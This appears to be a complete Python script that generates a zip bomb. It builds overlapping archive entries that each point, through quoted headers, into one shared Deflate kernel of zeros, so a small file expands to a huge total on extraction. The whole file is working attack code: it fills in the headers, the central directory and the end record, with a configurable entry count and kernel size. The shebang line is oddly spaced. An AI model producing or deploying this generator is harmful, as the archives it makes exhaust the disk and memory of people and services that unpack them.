#!/ usr / bin / env python3
"""Writes a zip whose entries overlap: entry i's Deflate data runs through the local headers of
the entries after it (each quoted in a stored block) into one shared kernel of zeros, so every
entry decodes without error and they all share one block of data.

Usage: overlapping_zip.py OUT [ENTRIES] [KERNEL_MIB]
"""

import struct
import sys
import zlib


def local_header(name, crc, csize, usize):
    return struct.pack("<IHHHHHIIIHH", 0x04034B50, 20, 0, 8, 0, 0x21, crc, csize, usize,
                       len(name), 0) + name


def main():
    out = sys.argv[1]
    count = int(sys.argv[2]) if len(sys.argv) > 2 else 200
    raw = bytes((int(sys.argv[3]) if len(sys.argv) > 3 else 1) << 20)
    packer = zlib.compressobj(9, zlib.DEFLATED, -15)
    kernel = packer.compress(raw) + packer.flush()
    names = [b"f%04d" % i for i in range(count)]

#From the last entry to the first : each one's data is a stored block quoting the next
#header, then the next entry's data.
    headers = [b""] * count
    crc, csize, usize = zlib.crc32(raw), len(kernel), len(raw)
    headers[-1] = local_header(names[-1], crc, csize, usize)
    for i in range(count - 2, -1, -1):
        following = headers[i + 1]
#Entry i gives every later header, then the kernel's zeros.
        crc = zlib.crc32(raw, zlib.crc32(b"".join(headers[i + 1:])))
        csize += 5 + len(following)
        usize += len(following)
        headers[i] = local_header(names[i], crc, csize, usize)

    body = b""
    offsets = []
    for i in range(count):
        offsets.append(len(body))
        body += headers[i]
        if i + 1 < count:
            n = len(headers[i + 1])
            body += struct.pack("<BHH", 0, n, n ^ 0xFFFF)
    body += kernel

    central = b""
    for i in range(count):
        fields = struct.unpack("<IHHHHHIIIHH", headers[i][:30])
        central += struct.pack("<IHHHHHHIIIHHHHHII", 0x02014B50, 20, 20, 0, 8, 0, 0x21,
                               fields[6], fields[7], fields[8], len(names[i]), 0, 0, 0, 0, 0,
                               offsets[i]) + names[i]
    end = struct.pack("<IHHHHIIH", 0x06054B50, 0, 0, count, count, len(central), len(body), 0)
    with open(out, "wb") as f:
        f.write(body + central + end)


if __name__ == "__main__":
    main()
